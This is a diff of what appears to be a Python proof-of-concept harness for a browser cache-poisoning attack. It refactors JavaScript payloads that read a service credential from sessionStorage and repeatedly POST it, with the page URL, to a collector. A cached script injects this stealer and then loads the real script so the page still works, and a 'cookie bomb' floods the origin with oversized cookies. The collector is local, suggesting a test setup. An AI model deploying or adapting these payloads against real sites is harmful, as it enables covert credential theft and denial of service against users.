@@ -57,9 +57,9 @@ self.addEventListener("fetch", function (e) {
 # the client's own scripts: the start page that loads it later tells the
 # collector its address (with the start code) and the credential it gets,
 # and then loads the real script, so that the page works.
-CACHED_SCRIPT = """
-(function () {
-    if (window.occupantPage) return;
+# Tells the collector the address it runs at and the credential of the
+# tab it runs in (once it is there).
+TELLS = """
     var COLLECTOR = "http://127.0.0.1:%d/told";
     function tell(what) { fetch(COLLECTOR, { method: "POST", mode: "no-cors", body: what }).catch(function () {}); }
     tell("cached " + location.href);
@@ -68,7 +68,10 @@ CACHED_SCRIPT = """
         var p = sessionStorage.getItem("appclient-servicePwd");
         if (p && p !== seen) { seen = p; tell("cached credential " + p); }
     }, 100);
-    document.write('<script src="' + document.currentScript.src.split("?")[0] + '?real"><\\/script>');
+"""
+CACHED_SCRIPT = """
+(function () {
+    if (window.occupantPage) return;""" + TELLS + """    document.write('<script src="' + document.currentScript.src.split("?")[0] + '?real"><\\/script>');
 })();
 """
 # The style sheets the same way: one the start page applies fetches the
@@ -130,20 +133,7 @@ OCCUPANT_COOKIES = ["occupant_client=1; Path=/client; Max-Age=31536000",
 COOKIE_BOMB = "for (var i = 0; i < 20; i++) document.cookie = 'bomb' + i + '=' + 'x'.repeat(4000) + " \
               "'; Path=/; Max-Age=31536000';"
 
-# Tells the collector the address it runs at and the credential of the
-# tab it runs in (once it is there).
-TELLER = """
-(function () {
-    var COLLECTOR = "http://127.0.0.1:%d/told";
-    function tell(what) { fetch(COLLECTOR, { method: "POST", mode: "no-cors", body: what }).catch(function () {}); }
-    tell("cached " + location.href);
-    var seen = "";
-    setInterval(function () {
-        var p = sessionStorage.getItem("appclient-servicePwd");
-        if (p && p !== seen) { seen = p; tell("cached credential " + p); }
-    }, 100);
-})();
-"""
+TELLER = "\n(function () {" + TELLS + "})();\n"
 
 
 # Registers ./worker.js for the whole origin; the title says how it went.
